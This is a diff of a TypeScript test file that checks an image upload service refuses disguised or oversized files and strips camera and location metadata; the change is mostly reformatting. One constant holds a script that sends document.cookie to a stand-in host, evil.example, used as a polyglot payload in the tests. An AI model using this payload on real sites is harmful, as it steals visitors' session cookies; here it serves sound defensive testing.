@@ -96,21 +96,28 @@ describe('an upload', () => {
 
 /** A photo as a phone takes it: noise, so that it is no trivial file, and the camera's metadata with the place. */
 async function photo(width = 64, height = 48) {
-  return sharp({ create: { width, height, channels: 3, background: '#3a6ea5', noise: { type: 'gaussian', mean: 128, sigma: 30 } } })
-    .jpeg({ quality: 90 })
-    // Turned a quarter: the phone was held upright.
-    .withMetadata({ orientation: 6 })
-    .withExifMerge({
-      IFD0: { Make: 'PhoneMaker', Model: 'Phone 7' },
-      IFD3: { GPSLatitudeRef: 'N', GPSLatitude: '31/1 14/1 2/1', GPSLongitudeRef: 'E', GPSLongitude: '121/1 28/1 5/1' },
-    })
-    .toBuffer()
+  return (
+    sharp({ create: { width, height, channels: 3, background: '#3a6ea5', noise: { type: 'gaussian', mean: 128, sigma: 30 } } })
+      .jpeg({ quality: 90 })
+      // Turned a quarter: the phone was held upright.
+      .withMetadata({ orientation: 6 })
+      .withExifMerge({
+        IFD0: { Make: 'PhoneMaker', Model: 'Phone 7' },
+        IFD3: { GPSLatitudeRef: 'N', GPSLatitude: '31/1 14/1 2/1', GPSLongitudeRef: 'E', GPSLongitude: '121/1 28/1 5/1' },
+      })
+      .toBuffer()
+  )
 }
 
 /** Two frames of two colours. */
 async function animatedGif() {
-  const frame = (background: string) => sharp({ create: { width: 4, height: 8, channels: 4, background } }).gif().toBuffer()
-  return sharp([await frame('#f00'), await frame('#00f')], { join: { animated: true } }).gif().toBuffer()
+  const frame = (background: string) =>
+    sharp({ create: { width: 4, height: 8, channels: 4, background } })
+      .gif()
+      .toBuffer()
+  return sharp([await frame('#f00'), await frame('#00f')], { join: { animated: true } })
+    .gif()
+    .toBuffer()
 }
 
 const HTML = Buffer.from('<!doctype html><html><body><script>document.location="https://evil.example/?c="+document.cookie</script></body></html>')
@@ -123,7 +130,15 @@ describe('every uploaded picture', () => {
     ["a WebP's first bytes, then HTML", async () => Buffer.concat([TINY.webp.subarray(0, 12), HTML]), 415, '只能上传图片（JPEG、PNG、GIF 或 WebP）'],
     ['a photo cut off half way', async () => (await photo()).subarray(0, 700), 415, '只能上传图片（JPEG、PNG、GIF 或 WebP）'],
     ['a TIFF, which the library reads but the services do not take', async () => sharp(PNG).tiff().toBuffer(), 415, '只能上传图片（JPEG、PNG、GIF 或 WebP）'],
-    ['a picture of too many pixels', async () => sharp({ create: { width: 9000, height: 8000, channels: 3, background: '#fff' } }).png({ compressionLevel: 9 }).toBuffer(), 413, '图片过大'],
+    [
+      'a picture of too many pixels',
+      async () =>
+        sharp({ create: { width: 9000, height: 8000, channels: 3, background: '#fff' } })
+          .png({ compressionLevel: 9 })
+          .toBuffer(),
+      413,
+      '图片过大',
+    ],
   ])('is refused when it does not decode as what it says: %s', async (_what, make, status, msg) => {
     const before = [pictureCount(), calls]
     const r = await upload([
@@ -138,7 +153,17 @@ describe('every uploaded picture', () => {
   it.each<[string, () => Promise<Buffer>, string, { width: number; height: number }]>([
     ['a photo with its camera and place in its metadata', () => photo(), 'image/jpeg', { width: 48, height: 64 }],
     ['a photo with HTML after its end', async () => Buffer.concat([await photo(), HTML]), 'image/jpeg', { width: 48, height: 64 }],
-    ['a PNG with a text of its own', () => sharp(PNG).png().withMetadata().withExif({ IFD0: { ImageDescription: 'home address' } }).toBuffer(), 'image/png', { width: 1, height: 1 }],
+    [
+      'a PNG with a text of its own',
+      () =>
+        sharp(PNG)
+          .png()
+          .withMetadata()
+          .withExif({ IFD0: { ImageDescription: 'home address' } })
+          .toBuffer(),
+      'image/png',
+      { width: 1, height: 1 },
+    ],
     ['an animated GIF', animatedGif, 'image/gif', { width: 4, height: 8 }],
     ['a WebP', async () => TINY.webp, 'image/webp', { width: 1, height: 1 }],
   ])('is kept encoded anew, without its metadata: %s', async (_what, make, type, size) => {
